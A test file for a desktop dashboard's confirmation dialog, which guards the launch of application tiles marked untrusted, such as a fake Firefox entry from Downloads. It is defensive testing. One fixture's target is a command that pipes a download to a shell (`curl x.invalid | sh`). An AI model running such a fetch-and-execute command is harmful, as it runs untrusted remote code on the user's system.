import { afterEach, beforeEach, describe, expect, test } from 'vitest';
import { recordFrom } from './dashboard.js';
import { chooseApplication, closeEditor, openEditor, saveItem } from './editor.js';
import { needsConfirmation } from './launch-confirm.js';
import { installBridge, item, mountPage, savedItems, settle, tile } from './testing/page-kit.js';

const $ = (id) => document.getElementById(id);

// A downloaded entry made to look like a browser.
const FAKE_BROWSER = item('ff', {
  title: 'Firefox Web Browser',
  target: '/home/me/Scaricati/firefox.desktop',
  untrusted: true,
});
const COMMAND = item('cmd', { title: 'Aggiorna', target: 'sh -c "curl x.invalid | sh"\n# due righe', untrusted: true });

// Everything but the page's polling, in order.
function actions(calls) {
  return calls
    .filter((call) => ['launch_application', 'save_dashboard'].includes(call.command))
    .map((call) => call.command);
}

const dialog = () => $('launch-dialog');

describe('an application tile marked untrusted', () => {
  let calls;
  let store;

  beforeEach(() => {
    calls = installBridge();
    store = mountPage([FAKE_BROWSER, COMMAND, item('own')]);
  });

  afterEach(() => dialog()?.dispatchEvent(new Event('quenzar:close-modal')));

  test('asks before its first start, showing exactly what will run; nothing starts meanwhile', async () => {
    tile('cmd').click();
    await settle();
    expect(dialog()).not.toBeNull();
    expect(dialog().querySelector('h3').textContent).toBe('Avviare «Aggiorna»?');
    expect(dialog().querySelector('.launch-target').textContent).toBe('sh -c "curl x.invalid | sh"\n# due righe');
    expect([...dialog().querySelectorAll('.launch-actions button')].map((b) => b.textContent)).toEqual([
      'Annulla',
      'Avvia',
    ]);
    // The safe choice has the focus: Enter alone starts nothing.
    expect(document.activeElement?.id).toBe('launch-cancel');
    expect(actions(calls)).toEqual([]);
  });

  test.each([
    ['"Annulla"', () => $('launch-cancel').click()],
    ['Escape', () => $('launch-cancel').dispatchEvent(new KeyboardEvent('keydown', { key: 'Escape', bubbles: true }))],
    ['the close button', () => dialog().querySelector('.modal-close').click()],
  ])('%s starts nothing and keeps the mark', async (_, dismiss) => {
    tile('ff').click();
    await settle();
    dismiss();
    await settle();
    expect(dialog()).toBeNull();
    expect(actions(calls)).toEqual([]);
    expect(store.state.items[0].untrusted).toBe(true);
    // Asked again the next time.
    tile('ff').click();
    await settle();
    expect(dialog()).not.toBeNull();
  });

  test('"Avvia" clears the mark, saved before the program starts; later starts ask nothing', async () => {
    tile('ff').click();
    await settle();
    $('launch-start').click();
    await settle();
    await settle();
    expect(dialog()).toBeNull();
    expect(actions(calls)).toEqual(['save_dashboard', 'launch_application']);
    expect(calls.find((call) => call.command === 'launch_application').args).toEqual({
      target: '/home/me/Scaricati/firefox.desktop',
    });
    const saved = savedItems(calls).find((record) => record.id === 'ff');
    expect(saved).not.toHaveProperty('untrusted');
    expect(saved).toMatchObject({ title: 'Firefox Web Browser', target: '/home/me/Scaricati/firefox.desktop' });

    tile('ff').click();
    await settle();
    expect(dialog()).toBeNull();
    expect(actions(calls)).toEqual(['save_dashboard', 'launch_application', 'launch_application']);
  });

  test('a target changed while the question is open (a reload) does not start', async () => {
    tile('ff').click();
    await settle();
    await store.dispatch({ type: 'edit', record: { ...FAKE_BROWSER, target: '/usr/bin/altro' } });
    $('launch-start').click();
    await settle();
    expect(calls.filter((call) => call.command === 'launch_application')).toEqual([]);
  });

  test('a tile without the mark starts at once', async () => {
    tile('own').click();
    await settle();
    expect(dialog()).toBeNull();
    expect(actions(calls)).toEqual(['launch_application']);
  });
});

describe('which tiles ask', () => {
  test.each([
    ['an application with the mark', { kind: 'app', untrusted: true }, true],
    [
      'a tile of an unknown kind with the mark (it starts as an application)',
      { kind: 'printer', untrusted: true },
      true,
    ],
    ['an application without it', { kind: 'app' }, false],
    ['a mark that is not true', { kind: 'app', untrusted: 'yes' }, false],
    ['a web link with the mark (the opener admits web addresses only)', { kind: 'url', untrusted: true }, false],
    ['a document with the mark', { kind: 'document', untrusted: true }, false],
  ])('%s: %s', (_, fields, asks) => {
    expect(needsConfirmation(item('a', fields))).toBe(asks);
  });
});

describe('the mark in the editor', () => {
  let calls;

  beforeEach(() => {
    calls = installBridge({
      list_applications: () => [{ id: 'org.mozilla.firefox.desktop', name: 'Firefox', icon: null }],
    });
    mountPage([FAKE_BROWSER]);
  });

  afterEach(() => closeEditor());

  const saved = () => savedItems(calls).find((record) => record.id === 'ff');

  test('stays through an edit that leaves the target alone', async () => {
    openEditor(FAKE_BROWSER);
    $('item-title').value = 'Browser';
    await saveItem();
    await settle();
    expect(saved()).toMatchObject({ title: 'Browser', untrusted: true });
  });

  test('goes when the user types the target', async () => {
    openEditor(FAKE_BROWSER);
    const field = $('item-target');
    field.value = '/usr/bin/firefox';
    field.dispatchEvent(new Event('input', { bubbles: true }));
    await saveItem();
    await settle();
    expect(saved()).toMatchObject({ target: '/usr/bin/firefox' });
    expect(saved()).not.toHaveProperty('untrusted');
  });

  test('goes when the user picks an installed application', async () => {
    openEditor(FAKE_BROWSER);
    await settle();
    chooseApplication('org.mozilla.firefox.desktop');
    await saveItem();
    await settle();
    expect(saved()).toMatchObject({ target: 'org.mozilla.firefox.desktop' });
    expect(saved()).not.toHaveProperty('untrusted');
  });

  test('is never set on a tile the user writes himself', async () => {
    openEditor();
    $('item-title').value = 'Backup';
    $('item-target').value = '/home/me/bin/backup.sh';
    await saveItem();
    await settle();
    expect(savedItems(calls).at(-1)).not.toHaveProperty('untrusted');
  });
});

describe('recordFrom and the mark', () => {
  test.each([
    ['a new record with the mark', { untrusted: true }, null, true],
    ['a new record without it', {}, null, undefined],
    ['an edit that drops it', {}, { id: 'x', untrusted: true }, undefined],
  ])('%s', (_, extra, previous, mark) => {
    const record = recordFrom({ kind: 'app', title: 'A', target: '/opt/a', ...extra }, previous, () => 'x');
    expect(record.untrusted).toBe(mark);
  });
});
